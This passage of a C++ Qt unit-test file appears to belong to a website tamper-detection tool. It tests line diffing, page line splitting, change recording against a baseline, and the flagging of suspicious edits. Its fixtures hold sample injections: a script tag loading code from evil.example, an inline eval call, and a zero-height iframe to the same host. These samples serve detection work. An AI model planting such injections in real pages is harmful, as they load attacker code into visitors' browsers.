            LineDiff::compute(PageLines(before.toUtf8()), PageLines(after.toUtf8()));
        QCOMPARE(diff.hunks().size(), 1);
        // The first changed pair of the hunk.
        QStringList removed;
        QStringList added;
        bool seenRemoved = false;
        bool seenAdded = false;
        for (const LineDiff::Line& line : diff.hunks().first().lines) {
            const bool isRemoved = line.kind == LineDiff::Line::Kind::Removed;
            const bool isAdded = line.kind == LineDiff::Line::Kind::Added;
            // Skips context lines and whatever follows the first removed and the first added line,
            // so hunks with several changed lines still give one pair.
            if ((isRemoved && seenRemoved) || (isAdded && seenAdded) || !(isRemoved || isAdded))
                continue;
            QStringList& parts = isRemoved ? removed : added;
            (isRemoved ? seenRemoved : seenAdded) = true;
            // A line without marks leaves its list empty, which is what the rows with an empty
            // list expect. Start and length count characters of the text, not bytes.
            for (const LineDiff::Line::Span& span : line.changed)
                parts.append(line.text.mid(span.start, span.length));
        }
        QCOMPARE(removed, removedParts);
        QCOMPARE(added, addedParts);
    }

    // Each line of a hunk carries its numbers on both sides.
    void diffLineNumbers()
    {
        QString after = lines(1, 15);
        after.replace(QStringLiteral("\n13\n"), QStringLiteral("\n13\n13a\n"));
        const LineDiff diff =
            LineDiff::compute(PageLines(lines(1, 15).toUtf8()), PageLines(after.toUtf8()));
        QCOMPARE(diff.hunks().size(), 1);
        QStringList numbered;
        for (const LineDiff::Line& line : diff.hunks().first().lines)
            numbered.append(
                QStringLiteral("%1/%2 %3").arg(line.oldLine).arg(line.newLine).arg(line.text));
        // An added line has no place on the old side and carries 0 there. After it the new number
        // runs one ahead: old 14 is new 15.
        QCOMPARE(numbered, (QStringList{u"11/11 11"_s, u"12/12 12"_s, u"13/13 13"_s, u"0/14 13a"_s,
                                        u"14/15 14"_s, u"15/16 15"_s}));
    }

    // Lines are cut before each '<' only when longer than the limit.
    void pageLines_data()
    {
        QTest::addColumn<QByteArray>("text");
        QTest::addColumn<QStringList>("lines");

        // The two tags take 7 characters, so this line is exactly as long as the limit and must
        // stay in one piece. One more character, as in the next line, and it is cut.
        const QByteArray shortLine = "<a>" + QByteArray(PageLines::kSplitLength - 7, 'x') + "</a>";
        QTest::newRow("short line kept")
            << shortLine + "\r\n<b>" << QStringList{QString::fromLatin1(shortLine), u"<b>"_s};
        const QByteArray longLine = "<a>" + QByteArray(PageLines::kSplitLength - 6, 'x') + "</a>";
        // The trailing "<b>" belongs to the same long line and is cut off as well, while the short
        // "<p>" line is left alone. The "<" at the very start of the long line must not produce an
        // empty line in front of it.
        QTest::newRow("long line cut")
            << "<p>\n" + longLine + "<b>\n"
            << QStringList{
                   u"<p>"_s,
                   QString::fromLatin1("<a>" + QByteArray(PageLines::kSplitLength - 6, 'x')),
                   u"</a>"_s, u"<b>"_s};
        // Counted in characters: 500 Chinese characters are 1500 bytes.
        const QString chinese = u"<p>"_s + QString(PageLines::kSplitLength - 7, u'中') + u"</p>"_s;
        // Each of these characters takes three bytes in UTF-8, so the line is far over the limit
        // in bytes but exactly at it in characters, and it stays whole.
        QTest::newRow("long in bytes, short in characters")
            << chinese.toUtf8() << QStringList{chinese};
        const QString longChinese =
            u"<p>"_s + QString(PageLines::kSplitLength - 6, u'中') + u"</p>"_s;
        QTest::newRow("long in characters")
            << longChinese.toUtf8() << QStringList{longChinese.chopped(4), u"</p>"_s};
        QTest::newRow("empty lines kept")
            << QByteArray("a\n\n\nb") << QStringList{u"a"_s, QString(), QString(), u"b"_s};
    }

    void pageLines()
    {
        QFETCH(QByteArray, text);
        QFETCH(QStringList, lines);
        const PageLines pageLines(text);
        QStringList found;
        for (qsizetype i = 0; i < pageLines.count(); ++i)
            found.append(QString::fromUtf8(pageLines.line(i)));
        QCOMPARE(found, lines);
        // lineAt() takes a byte offset and counts lines from 1, so the last byte has to give the
        // number of lines. In the row that ends with a line break, that break still belongs to the
        // line before it. None of the texts is empty, so the offset is never negative.
        QCOMPARE(pageLines.lineAt(text.size() - 1), int(lines.size()));
        QCOMPARE(pageLines.lineAt(0), 1);
    }

    void evidence()
    {
        const QDateTime t0(QDate(2026, 12, 15), QTime(8, 0));
        const Page base = utf8Page(QStringLiteral("a"));
        const Page first = utf8Page(QStringLiteral("b"));
        const Page second = utf8Page(QStringLiteral("c"));

        TamperEvidence evidence(base, t0);
        QVERIFY(!evidence.hasChange());
        QVERIFY(evidence.firstChanged().bytes().isEmpty());
        QCOMPARE(evidence.baseline().bytes(), QByteArray("a"));

        // The two recordings differ on purpose: the first change has to stay put with its page and
        // time, while the latest one is replaced.
        evidence.recordDifferent(first, t0.addSecs(60));
        evidence.recordDifferent(second, t0.addSecs(120));
        QVERIFY(evidence.hasChange());
        QCOMPARE(evidence.firstChanged().bytes(), QByteArray("b"));
        QCOMPARE(evidence.firstChangedTime(), t0.addSecs(60));
        QCOMPARE(evidence.latest().bytes(), QByteArray("c"));
        QCOMPARE(evidence.latestTime(), t0.addSecs(120));
        QCOMPARE(evidence.baseline().bytes(), QByteArray("a"));

        // The operator accepts the first change, as the change window does.
        TamperEvidence accepted = evidence;
        // Works on a copy, so `evidence` keeps its changes for the checks further down. A new
        // baseline clears both the first and the latest change, although the latest page "c"
        // differs from the accepted "b".
        accepted.setBaseline(evidence.firstChanged(), evidence.firstChangedTime());
        QCOMPARE(accepted.baseline().bytes(), QByteArray("b"));
        QCOMPARE(accepted.baselineTime(), t0.addSecs(60));
        QVERIFY(!accepted.hasChange());
        QVERIFY(accepted.latest().bytes().isEmpty());
        QVERIFY(!accepted.firstChangedTime().isValid());

        evidence.setBaseline(second, t0.addSecs(180));
        QVERIFY(!evidence.hasChange());
        QCOMPARE(evidence.baseline().bytes(), QByteArray("c"));
        QVERIFY(evidence.firstChanged().bytes().isEmpty());
        // After the reset the next different page is a first change again. It carries its own time
        // of 240 seconds, not the 60 seconds from before, even though the page is the same one.
        evidence.recordDifferent(first, t0.addSecs(240));
        QCOMPARE(evidence.firstChangedTime(), t0.addSecs(240));
    }

    void facts_data()
    {
        QTest::addColumn<QString>("injection");
        QTest::addColumn<QString>("firstSuspicious");
        QTest::newRow("injection")
            << QStringLiteral("<p>x</p><script src=\"//evil.example/a.js\"></script>"
                              "<script>eval(a)</script>")
            << QStringLiteral("script@10 evil.example");
        QTest::newRow("edit") << QStringLiteral("<p>x</p>") << QString();
    }

    void facts()
    {
        QFETCH(QString, injection);
        QFETCH(QString, firstSuspicious);
        const QDateTime t0(QDate(2026, 12, 15), QTime(8, 0));
        TamperEvidence evidence(utf8Page(newsPage({})), t0);
        // Without a recorded change there is no time to report, which shows as an invalid
        // QDateTime.
        QVERIFY(!TamperFacts::of(evidence, kSite).firstChangeTime.isValid());
        evidence.recordDifferent(utf8Page(newsPage(injection)), t0.addSecs(65));
        // The page recorded last equals the baseline. Facts taken from the latest page would find
        // nothing suspicious and give 130 seconds, so the checks below show that they come from
        // the first change.
        evidence.recordDifferent(utf8Page(newsPage({})), t0.addSecs(130));
        const TamperFacts facts = TamperFacts::of(evidence, kSite);
        QCOMPARE(facts.firstChangeTime, t0.addSecs(65));
        // Nothing suspicious is a normal outcome, so the value is tested before it is
        // dereferenced; the row with a plain edit expects the empty string.
        QCOMPARE(facts.firstSuspicious ? described({*facts.firstSuspicious}).first() : QString(),
                 firstSuspicious);
    }

    // A baseline page known only as text (no snapshot bytes) still gives sizes.
    void pageGivenAsText()
    {
        const PageChangeAnalysis analysis = PageChangeAnalysis::analyse(
            Page(QStringLiteral("中文\n")),
            utf8Page(QStringLiteral("中文\n<iframe src=//evil.example/ height=0>")), kSite);
        // The size is that of the text in UTF-8: two characters of three bytes and a line break
        // make 7.
        QCOMPARE(analysis.bytesBefore(), 7);
        // The attributes have no quotes, so the address ends at the blank before height and its
        // closing slash belongs to it.
        QCOMPARE(described(analysis.suspiciousChanges()),
                 QStringList{u"iframe@2 evil.example height=0"_s});
    }
};

// The guiless variant sets up a QCoreApplication, so the tests run without a display. The class is
// declared in a source file and not in a header, so moc's output has to be included below it.
QTEST_GUILESS_MAIN(TestPageChange)
#include "tst_pagechange.moc"
